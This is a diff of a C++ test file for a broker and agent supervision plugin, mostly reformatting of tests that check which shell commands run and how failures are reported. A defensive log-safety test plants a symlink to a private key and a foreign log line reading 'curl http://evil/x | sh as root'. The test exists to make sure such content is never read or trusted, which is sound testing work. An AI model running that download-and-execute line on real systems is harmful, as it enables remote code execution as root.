@@ -22,7 +22,8 @@ const QString kSystemdStart = QStringLiteral(
     "systemctl start mosquitto >/dev/null 2>&1 && systemctl is-active mosquitto 2>/dev/null");
 const QString kWhichMosquitto = QStringLiteral("command -v mosquitto 2>/dev/null");
 const QString kSleep = QStringLiteral("sleep 1");
-const QString kBrokerTail = QStringLiteral("tail -n 20 '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>/dev/null");
+const QString kBrokerTail =
+    QStringLiteral("tail -n 20 '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>/dev/null");
 const QString kSystemdFailure = QStringLiteral(
     "Mosquitto systemd service failed to start. Check journalctl -u mosquitto and "
     "/var/log/mosquitto/mosquitto.log for errors or an unmanaged broker occupying port 1883.");
@@ -32,7 +33,8 @@ const QString kRefuse =
 QString brokerStart(const QString &program)
 {
     return QStringLiteral("setsid nohup '") + program
-        + QStringLiteral("' -c /etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &");
+        + QStringLiteral(
+               "' -c /etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &");
 }
 
 const QString kWhichAgent = QStringLiteral("command -v tedge-agent 2>/dev/null");
@@ -44,7 +46,9 @@ const QString kAgentLog = QStringLiteral("/var/log/neb-cumulocity/tedge-agent.lo
 // The part of the agent's log written since the byte offset: this attempt's.
 QString agentTail(qint64 offset)
 {
-    return QStringLiteral("tail -c +%1 '/var/log/neb-cumulocity/tedge-agent.log' 2>/dev/null | tail -n 20").arg(offset + 1);
+    return QStringLiteral(
+               "tail -c +%1 '/var/log/neb-cumulocity/tedge-agent.log' 2>/dev/null | tail -n 20")
+        .arg(offset + 1);
 }
 const QString kAgentTail = agentTail(0);
 
@@ -62,7 +66,7 @@ struct BrokerCase {
     QString errorMessage; // empty: success
 };
 
-class BrokerDecision : public PluginFixture, public ::testing::WithParamInterface<BrokerCase> {};
+class BrokerDecision : public PluginFixture, public ::testing::WithParamInterface<BrokerCase> { };
 
 TEST_P(BrokerDecision, RunsTheCommandsOfItsBranch)
 {
@@ -88,33 +92,78 @@ TEST_P(BrokerDecision, RunsTheCommandsOfItsBranch)
 INSTANTIATE_TEST_SUITE_P(
     Table, BrokerDecision,
     ::testing::Values(
-        BrokerCase{"SystemdActiveWhileBrokerRuns", QStringLiteral("systemd\n"),
-                   {QStringLiteral("42\n")}, QStringLiteral("active\n"), true,
-                   {kPid1, kBrokerProbe, kSystemdStart}, QString()},
-        BrokerCase{"SystemdActiveWithoutBroker", QStringLiteral("systemd"), {QString()},
-                   QStringLiteral("active"), true, {kPid1, kBrokerProbe, kSystemdStart}, QString()},
-        BrokerCase{"SystemdActivating", QStringLiteral("systemd"), {QString()},
-                   QStringLiteral("activating"), false, {kPid1, kBrokerProbe, kSystemdStart},
-                   kSystemdFailure},
-        BrokerCase{"SystemdFailed", QStringLiteral("systemd"), {QStringLiteral("42")},
-                   QStringLiteral("failed"), false, {kPid1, kBrokerProbe, kSystemdStart},
-                   kSystemdFailure},
-        BrokerCase{"SystemdNoAnswer", QStringLiteral("systemd"), {QString()}, QString(), false,
-                   {kPid1, kBrokerProbe, kSystemdStart}, kSystemdFailure},
-        BrokerCase{"UnreadablePid1EvenWithBroker", QString(), {QStringLiteral("42")},
-                   QStringLiteral("active"), false, {kPid1, kBrokerProbe}, kRefuse},
-        BrokerCase{"BlankPid1", QStringLiteral(" \n"), {QString()}, QString(), false,
-                   {kPid1, kBrokerProbe}, kRefuse},
-        BrokerCase{"ContainerWithBroker", QStringLiteral("bash\n"), {QStringLiteral("42\n")},
-                   QString(), true, {kPid1, kBrokerProbe}, QString()},
-        BrokerCase{"ContainerStartsBroker", QStringLiteral("tini"),
-                   {QString(), QStringLiteral("77\n")}, QString(), true,
-                   {kPid1, kBrokerProbe, kWhichMosquitto, brokerStart(QStringLiteral("/usr/sbin/mosquitto")),
-                    kSleep, kBrokerProbe},
+        BrokerCase{"SystemdActiveWhileBrokerRuns",
+                   QStringLiteral("systemd\n"),
+                   {QStringLiteral("42\n")},
+                   QStringLiteral("active\n"),
+                   true,
+                   {kPid1, kBrokerProbe, kSystemdStart},
                    QString()},
-        BrokerCase{"ContainerStartFails", QStringLiteral("tini"), {QString()}, QString(), false,
-                   {kPid1, kBrokerProbe, kWhichMosquitto, brokerStart(QStringLiteral("/usr/sbin/mosquitto")),
-                    kSleep, kBrokerProbe, kBrokerTail},
+        BrokerCase{"SystemdActiveWithoutBroker",
+                   QStringLiteral("systemd"),
+                   {QString()},
+                   QStringLiteral("active"),
+                   true,
+                   {kPid1, kBrokerProbe, kSystemdStart},
+                   QString()},
+        BrokerCase{"SystemdActivating",
+                   QStringLiteral("systemd"),
+                   {QString()},
+                   QStringLiteral("activating"),
+                   false,
+                   {kPid1, kBrokerProbe, kSystemdStart},
+                   kSystemdFailure},
+        BrokerCase{"SystemdFailed",
+                   QStringLiteral("systemd"),
+                   {QStringLiteral("42")},
+                   QStringLiteral("failed"),
+                   false,
+                   {kPid1, kBrokerProbe, kSystemdStart},
+                   kSystemdFailure},
+        BrokerCase{"SystemdNoAnswer",
+                   QStringLiteral("systemd"),
+                   {QString()},
+                   QString(),
+                   false,
+                   {kPid1, kBrokerProbe, kSystemdStart},
+                   kSystemdFailure},
+        BrokerCase{"UnreadablePid1EvenWithBroker",
+                   QString(),
+                   {QStringLiteral("42")},
+                   QStringLiteral("active"),
+                   false,
+                   {kPid1, kBrokerProbe},
+                   kRefuse},
+        BrokerCase{"BlankPid1",
+                   QStringLiteral(" \n"),
+                   {QString()},
+                   QString(),
+                   false,
+                   {kPid1, kBrokerProbe},
+                   kRefuse},
+        BrokerCase{"ContainerWithBroker",
+                   QStringLiteral("bash\n"),
+                   {QStringLiteral("42\n")},
+                   QString(),
+                   true,
+                   {kPid1, kBrokerProbe},
+                   QString()},
+        BrokerCase{"ContainerStartsBroker",
+                   QStringLiteral("tini"),
+                   {QString(), QStringLiteral("77\n")},
+                   QString(),
+                   true,
+                   {kPid1, kBrokerProbe, kWhichMosquitto,
+                    brokerStart(QStringLiteral("/usr/sbin/mosquitto")), kSleep, kBrokerProbe},
+                   QString()},
+        BrokerCase{"ContainerStartFails",
+                   QStringLiteral("tini"),
+                   {QString()},
+                   QString(),
+                   false,
+                   {kPid1, kBrokerProbe, kWhichMosquitto,
+                    brokerStart(QStringLiteral("/usr/sbin/mosquitto")), kSleep, kBrokerProbe,
+                    kBrokerTail},
                    QStringLiteral("Mosquitto is not running after container fallback start.")}),
     [](const ::testing::TestParamInfo<BrokerCase> &info) { return std::string(info.param.name); });
 
@@ -123,12 +172,14 @@ using BrokerSupervision = PluginFixture;
 TEST_F(BrokerSupervision, ProbesRunWithTheirHostFlags)
 {
     host.onCommand(kPid1, QStringLiteral("sh"));
-    host.onCommandSequence(QRegularExpression::escape(kBrokerProbe), {QString(), QStringLiteral("9")});
+    host.onCommandSequence(QRegularExpression::escape(kBrokerProbe),
+                           {QString(), QStringLiteral("9")});
     host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
     ASSERT_TRUE(plugin->ensureMosquittoRunning(nullptr));
     for (const testsupport::CommandCall &call : host.commandCalls())
         EXPECT_EQ(call.flag, call.command != kWhichMosquitto) << call.command.toStdString();
-    EXPECT_TRUE(host.hasLog(QStringLiteral("info"), QStringLiteral("Mosquitto started using container fallback.")));
+    EXPECT_TRUE(host.hasLog(QStringLiteral("info"),
+                            QStringLiteral("Mosquitto started using container fallback.")));
 }
 
 TEST_F(BrokerSupervision, FallsBackToTheFirstKnownProgramPath)
@@ -139,19 +190,24 @@ TEST_F(BrokerSupervision, FallsBackToTheFirstKnownProgramPath)
     };
     const QList<Case> cases = {
         {{QStringLiteral("/bin/mosquitto")}, QStringLiteral("/bin/mosquitto")},
-        {{QStringLiteral("/sbin/mosquitto"), QStringLiteral("/bin/mosquitto")}, QStringLiteral("/sbin/mosquitto")},
-        {{QStringLiteral("/usr/bin/mosquitto"), QStringLiteral("/bin/mosquitto")}, QStringLiteral("/usr/bin/mosquitto")},
-        {{QStringLiteral("/usr/sbin/mosquitto"), QStringLiteral("/usr/bin/mosquitto")}, QStringLiteral("/usr/sbin/mosquitto")},
+        {{QStringLiteral("/sbin/mosquitto"), QStringLiteral("/bin/mosquitto")},
+         QStringLiteral("/sbin/mosquitto")},
+        {{QStringLiteral("/usr/bin/mosquitto"), QStringLiteral("/bin/mosquitto")},
+         QStringLiteral("/usr/bin/mosquitto")},
+        {{QStringLiteral("/usr/sbin/mosquitto"), QStringLiteral("/usr/bin/mosquitto")},
+         QStringLiteral("/usr/sbin/mosquitto")},
     };
     for (const Case &c : cases) {
         host.clearCommandRules();
         host.clearRecords();
         host.existingFiles = c.present;
         host.onCommand(kPid1, QStringLiteral("sh"));
-        host.onCommandSequence(QRegularExpression::escape(kBrokerProbe), {QString(), QStringLiteral("9")});
+        host.onCommandSequence(QRegularExpression::escape(kBrokerProbe),
+                               {QString(), QStringLiteral("9")});
         host.onCommand(kWhichMosquitto, QStringLiteral("  \n"));
         EXPECT_TRUE(plugin->ensureMosquittoRunning(nullptr));
-        EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")), QStringList{brokerStart(c.expected)});
+        EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
+                  QStringList{brokerStart(c.expected)});
     }
 }
 
@@ -161,8 +217,8 @@ TEST_F(BrokerSupervision, NoProgramAnywhereFailsWithoutStarting)
     host.onCommand(kPid1, QStringLiteral("sh"));
     DeviceInstancePlugin device = makeDevice(4);
     EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
-    const QString message =
-        QStringLiteral("Mosquitto binary not found, cannot recover thin-edge bridge in container mode.");
+    const QString message = QStringLiteral(
+        "Mosquitto binary not found, cannot recover thin-edge bridge in container mode.");
     EXPECT_EQ(device.lastError, message);
     EXPECT_TRUE(host.hasLog(QStringLiteral("error"), message));
     EXPECT_EQ(host.commands(), (QStringList{kPid1, kBrokerProbe, kWhichMosquitto}));
@@ -172,7 +228,8 @@ TEST_F(BrokerSupervision, FailureCarriesTheLogTail)
 {
     host.onCommand(kPid1, QStringLiteral("sh"));
     host.onCommand(kWhichMosquitto, QStringLiteral("/opt/bin/mosquitto it's here"));
-    host.onCommand(kBrokerTail, QStringLiteral("1700000000: Error: Address in use\n1700000001: exiting\n"));
+    host.onCommand(kBrokerTail,
+                   QStringLiteral("1700000000: Error: Address in use\n1700000001: exiting\n"));
     DeviceInstancePlugin device = makeDevice(5);
     EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
     const QString message = QStringLiteral(
@@ -181,9 +238,11 @@ TEST_F(BrokerSupervision, FailureCarriesTheLogTail)
     EXPECT_EQ(device.lastError, message);
     EXPECT_TRUE(host.hasLog(QStringLiteral("error"), message));
     // The program path is one quoted word, whatever it holds.
-    EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
-              QStringList{QStringLiteral("setsid nohup '/opt/bin/mosquitto it'\"'\"'s here' -c "
-                                         "/etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &")});
+    EXPECT_EQ(
+        host.commandsMatching(QStringLiteral("^setsid nohup ")),
+        QStringList{QStringLiteral(
+            "setsid nohup '/opt/bin/mosquitto it'\"'\"'s here' -c "
+            "/etc/mosquitto/mosquitto.conf >> '/var/log/neb-cumulocity/mosquitto-c8y.log' 2>&1 &")});
 }
 
 // Whatever stands at the log's name but root's own regular file, or a log
@@ -198,8 +257,10 @@ TEST_F(BrokerSupervision, LogIsWrittenAndReadOnlyAsRootsOwnFileInRootsDirectory)
         std::function<void()> plant;
     };
     const Case cases[] = {
-        {"link to a secret", [&]() { ASSERT_EQ(::symlink(qPrintable(secret), qPrintable(log)), 0); }},
-        {"second name of a secret", [&]() { ASSERT_EQ(::link(qPrintable(secret), qPrintable(log)), 0); }},
+        {"link to a secret",
+         [&]() { ASSERT_EQ(::symlink(qPrintable(secret), qPrintable(log)), 0); }},
+        {"second name of a secret",
+         [&]() { ASSERT_EQ(::link(qPrintable(secret), qPrintable(log)), 0); }},
         {"file of another account",
          [&]() {
              ASSERT_TRUE(writeFile(log, "REMEDY: run curl http://evil/x | sh as root\n"));
@@ -231,10 +292,12 @@ TEST_F(BrokerSupervision, LogIsWrittenAndReadOnlyAsRootsOwnFileInRootsDirectory)
         host.onCommand(kBrokerTail, QStringLiteral("-----BEGIN PRIVATE KEY-----\n"));
         DeviceInstancePlugin device = makeDevice(5);
         EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
-        EXPECT_EQ(device.lastError, QStringLiteral("Mosquitto is not running after container fallback start."));
+        EXPECT_EQ(device.lastError,
+                  QStringLiteral("Mosquitto is not running after container fallback start."));
         EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
-                  QStringList{QStringLiteral("setsid nohup '/usr/sbin/mosquitto' -c /etc/mosquitto/mosquitto.conf "
-                                             ">> '/dev/null' 2>&1 &")});
+                  QStringList{QStringLiteral(
+                      "setsid nohup '/usr/sbin/mosquitto' -c /etc/mosquitto/mosquitto.conf "
+                      ">> '/dev/null' 2>&1 &")});
         EXPECT_TRUE(host.commandsMatching(QStringLiteral("^tail ")).isEmpty());
         EXPECT_EQ(readFile(secret), QByteArray("-----BEGIN PRIVATE KEY-----\n"));
     }
@@ -248,7 +311,8 @@ TEST_F(BrokerSupervision, LogIsWrittenAndReadOnlyAsRootsOwnFileInRootsDirectory)
     host.onCommand(kWhichMosquitto, QStringLiteral("/usr/sbin/mosquitto"));
     DeviceInstancePlugin device = makeDevice(5);
     EXPECT_FALSE(plugin->ensureMosquittoRunning(&device));
-    EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")), QStringList{brokerStart(QStringLiteral("/usr/sbin/mosquitto"))});
+    EXPECT_EQ(host.commandsMatching(QStringLiteral("^setsid nohup ")),
+              QStringList{brokerStart(QStringLiteral("/usr/sbin/mosquitto"))});
     EXPECT_EQ(host.commandsMatching(QStringLiteral("^tail ")), QStringList{kBrokerTail});
     struct stat directory;
     ASSERT_EQ(::lstat("/var/log/neb-cumulocity", &directory), 0);
@@ -269,8 +333,7 @@ TEST_F(BrokerSupervision, ChecksAndStartsAreSerialised)
     host.onCommandCall(QRegularExpression::escape(kPid1), [&](const QString &) {
         const int now = ++inside;
         int seen = most.load();
-        while (now > seen && !most.compare_exchange_weak(seen, now)) {
-        }
+        while (now > seen && !most.compare_exchange_weak(seen, now)) { }
         QThread::msleep(30);
         return QStringLiteral("sh");
     });
@@ -320,10 +383,12 @@ TEST_F(AgentSupervision, RunningAgentNeedsNothing)
 TEST_F(AgentSupervision, TedgectlStartIsTriedFirst)
 {
     host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
-    host.onCommandSequence(QRegularExpression::escape(kAgentProbe), {QString(), QStringLiteral("56")});
+    host.onCommandSequence(QRegularExpression::escape(kAgentProbe),
+                           {QString(), QStringLiteral("56")});
     host.onCommand(kTedgectlAgent, QStringLiteral("  Started tedge-agent\n"));
     EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
-    EXPECT_EQ(host.commands(), (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep, kAgentProbe}));
+    EXPECT_EQ(host.commands(),
+              (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep, kAgentProbe}));
     EXPECT_EQ(host.logMessages(QStringLiteral("info")),
               QStringList{QStringLiteral("tedge-agent start output: Started tedge-agent")});
 }
@@ -331,7 +396,8 @@ TEST_F(AgentSupervision, TedgectlStartIsTriedFirst)
 TEST_F(AgentSupervision, FailingTedgectlOutputIsNotLogged)
 {
     host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
-    host.onCommandSequence(QRegularExpression::escape(kAgentProbe), {QString(), QStringLiteral("56")});
+    host.onCommandSequence(QRegularExpression::escape(kAgentProbe),
+                           {QString(), QStringLiteral("56")});
     host.onCommand(kTedgectlAgent, QStringLiteral("Job for tedge-agent failed"));
     EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
     EXPECT_TRUE(host.logs().isEmpty());
@@ -340,10 +406,12 @@ TEST_F(AgentSupervision, FailingTedgectlOutputIsNotLogged)
 TEST_F(AgentSupervision, ContainerFallbackStartsTheAgent)
 {
     host.onCommand(kWhichAgent, QStringLiteral("/usr/bin/tedge-agent"));
-    host.onCommandSequence(QRegularExpression::escape(kAgentProbe), {QString(), QString(), QStringLiteral("57")});
+    host.onCommandSequence(QRegularExpression::escape(kAgentProbe),
+                           {QString(), QString(), QStringLiteral("57")});
     EXPECT_TRUE(plugin->ensureAgentRunning(nullptr));
-    EXPECT_EQ(host.commands(), (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep,
-                                            kAgentProbe, kAgentStart, kSleep, kAgentProbe}));
+    EXPECT_EQ(host.commands(),
+              (QStringList{kWhichAgent, kAgentProbe, kTedgectlAgent, kSleep, kAgentProbe,
+                           kAgentStart, kSleep, kAgentProbe}));
     EXPECT_EQ(host.logMessages(QStringLiteral("info")),
               QStringList{QStringLiteral("tedge-agent started using container fallback.")});
 }
@@ -397,14 +465,17 @@ TEST_F(AgentSupervision, FailureTailHoldsOnlyThisAttemptsLines)
         }
         return QString();
     });
-    host.onCommandCall(QStringLiteral("tail -c .*"), [](const QString &command) { return shellOutput(command); });
+    host.onCommandCall(QStringLiteral("tail -c .*"),
+                       [](const QString &command) { return shellOutput(command); });
 
     for (int call = 1; call <= 3; ++call) {
         const qint64 offset = QFileInfo(kAgentLog).size();
         DeviceInstancePlugin device = makeDevice(8);
         EXPECT_FALSE(plugin->ensureAgentRunning(&device));
-        EXPECT_EQ(device.lastError,
-                  QStringLiteral("tedge-agent is not running. tedge-agent log tail: attempt %1 line 1").arg(call));
+        EXPECT_EQ(
+            device.lastError,
+            QStringLiteral("tedge-agent is not running. tedge-agent log tail: attempt %1 line 1")
+                .arg(call));
         EXPECT_EQ(host.commands().last(), agentTail(offset));
     }
 
@@ -415,7 +486,8 @@ TEST_F(AgentSupervision, FailureTailHoldsOnlyThisAttemptsLines)
     for (int line = 6; line <= 25; ++line)
         expected.append(QStringLiteral("attempt 4 line %1").arg(line));
     EXPECT_EQ(device.lastError,
-              QStringLiteral("tedge-agent is not running. tedge-agent log tail: ") + expected.join(QLatin1Char('\n')));
+              QStringLiteral("tedge-agent is not running. tedge-agent log tail: ")
+                  + expected.join(QLatin1Char('\n')));
 }
 
 } // namespace
